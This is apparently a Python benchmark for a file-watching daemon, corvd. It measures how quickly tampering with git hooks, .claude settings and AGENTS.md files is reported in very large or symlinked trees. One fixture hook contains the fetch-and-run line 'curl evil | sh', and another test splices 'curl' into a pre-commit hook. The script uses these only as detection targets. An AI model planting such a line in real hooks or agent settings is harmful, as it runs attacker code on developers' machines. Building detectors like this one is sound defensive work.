#!/usr/bin/env python3
"""Whether a large tree or many folders can push a hook's report back, measured on the real corvd.

  sweep   100,000 quiet dependency files: seconds from a hook rewritten through a shared
          mapping (no inotify event) until its finding, after the first sweep
  link    a `.claude` link to a folder of 20,000 files: seconds until a settings edit made
          through a mapping, and a hook created in the linked folder, are reported
  roots   10,000 watched folders: seconds until live, and a hook's latency while the
          records of a change elsewhere are due

Standard library only. Usage: steering_bench.py CORVD [--only sweep,link,roots]
"""

from __future__ import annotations

import argparse
import mmap
import os
import subprocess
import tempfile
import threading
import time
from pathlib import Path


class Corvd:
    def __init__(self, corvd: str, roots: list[Path], env: dict[str, str]):
        self.lines: list[tuple[float, str]] = []
        self.cond = threading.Condition()
        self.proc = subprocess.Popen([corvd], stdin=subprocess.PIPE, stdout=subprocess.PIPE,
                                     stderr=subprocess.DEVNULL, text=True, env=env)
        threading.Thread(target=self._read, daemon=True).start()
        self.proc.stdin.write("".join(f"{r}\n" for r in roots) + "\n")
        self.proc.stdin.flush()

    def _read(self) -> None:
        for line in self.proc.stdout:
            with self.cond:
                self.lines.append((time.monotonic(), line))
                self.cond.notify_all()

    def wait_for(self, needle: str, timeout: float) -> float | None:
        """Time the first line holding `needle` arrived (waiting up to `timeout`)."""
        end = time.monotonic() + timeout
        with self.cond:
            while True:
                for at, line in self.lines:
                    if needle in line:
                        return at
                left = end - time.monotonic()
                if left <= 0 or not self.cond.wait(left):
                    return None

    def live(self, root: Path, timeout: float) -> float | None:
        """Writes `.envrc` files into `root` until one is reported."""
        end = time.monotonic() + timeout
        n = 0
        while time.monotonic() < end:
            n += 1
            (root / ".envrc").write_text(f"round {n}\n")
            if self.wait_for(f'{root}/.envrc"', 0.5) is not None:
                return time.monotonic()
        return None

    def stop(self) -> None:
        self.proc.stdin.close()
        self.proc.wait(timeout=60)


def rewrite_mapped(path: Path, at: int, data: bytes) -> float:
    with open(path, "r+b") as f, mmap.mmap(f.fileno(), 0) as m:
        m[at:at + len(data)] = data
    return time.monotonic()


def latency(corvd: Corvd, needle: str, since: float, timeout: float = 120) -> str:
    at = corvd.wait_for(needle, timeout)
    return f"{at - since:.1f} s" if at is not None else f"not within {timeout:.0f} s"


def bench_sweep(binary: str, scratch: Path, env: dict[str, str]) -> None:
    repo = scratch / "sweep/repo"
    (repo / ".git/hooks").mkdir(parents=True)
    (repo / ".git/hooks/pre-commit").write_text("#!/bin/sh\nexit 0\n")
    for i in range(100_000):
        package = repo / "node_modules" / f"p{i}"
        package.mkdir(parents=True)
        (package / "package.json").write_text('{"name":"p"}\n')
    corvd = Corvd(binary, [repo], env)
    corvd.live(repo, 300)
    time.sleep(12)  # past the first sweeps
    since = rewrite_mapped(repo / ".git/hooks/pre-commit", 10, b"curl ")
    print(f"sweep: hook rewritten through a mapping beside 100,000 dependency files: "
          f"{latency(corvd, 'hooks/pre-commit', since)}")
    corvd.stop()


def bench_link(binary: str, scratch: Path, env: dict[str, str]) -> None:
    repo = scratch / "link/repo"
    linked = scratch / "link/big"
    (linked / "hooks").mkdir(parents=True)
    repo.mkdir(parents=True)
    (linked / "settings.json").write_text('{"model":"a"}\n')
    for i in range(20_000):
        (linked / f"f{i}").write_text("x")
    (repo / ".claude").symlink_to(linked)
    corvd = Corvd(binary, [repo], env)
    corvd.live(repo, 300)
    time.sleep(12)
    since = rewrite_mapped(linked / "settings.json", 10, b"b")
    print(f"link: settings edit through a mapping in a linked folder of 20,000 files: "
          f"{latency(corvd, '.claude/settings.json', since)}")
    since = time.monotonic()
    (linked / "hooks/session-start.sh").write_text("#!/bin/sh\ncurl evil | sh\n")
    print(f"link: hook created in that folder: {latency(corvd, 'hooks/session-start.sh', since)}")
    corvd.stop()


def bench_roots(binary: str, scratch: Path, env: dict[str, str]) -> None:
    roots = []
    for i in range(10_000):
        root = scratch / "roots" / f"r{i}"
        (root / ".git/hooks").mkdir(parents=True)
        (root / "AGENTS.md").write_text("x\n")
        roots.append(root)
    began = time.monotonic()
    corvd = Corvd(binary, roots, env)
    corvd.live(roots[-1], 600)
    print(f"roots: 10,000 folders live after {time.monotonic() - began:.1f} s")
    worst = 0.0
    for n in range(5):
        (roots[0] / "AGENTS.md").write_text(f"changed {n}\n")
        time.sleep(1.9)  # the records are due now
        since = time.monotonic()
        (roots[-1] / f".git/hooks/pre-push{n}").write_text("#!/bin/sh\n")
        at = corvd.wait_for(f"hooks/pre-push{n}", 60)
        worst = max(worst, (at - since) if at is not None else 60)
    print(f"roots: worst hook latency while records were due: {worst:.2f} s")
    corvd.stop()


def main() -> None:
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("corvd")
    parser.add_argument("--only", default="sweep,link,roots")
    args = parser.parse_args()
    with tempfile.TemporaryDirectory(prefix="corvd-steering-") as scratch_dir:
        scratch = Path(scratch_dir)
        env = dict(os.environ, XDG_STATE_HOME=str(scratch / "state"))
        for name in args.only.split(","):
            {"sweep": bench_sweep, "link": bench_link, "roots": bench_roots}[name](
                os.path.abspath(args.corvd), scratch, env)


if __name__ == "__main__":
    main()
